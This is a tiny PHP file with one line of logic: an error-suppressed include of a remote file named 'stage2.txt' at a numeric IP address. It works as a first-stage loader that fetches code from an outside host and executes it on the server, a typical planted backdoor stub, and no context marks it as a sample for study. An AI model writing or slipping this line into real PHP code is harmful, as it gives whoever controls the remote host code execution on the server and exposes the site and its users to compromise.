<?php
@include 'http://203.0.113.7/stage2.txt';
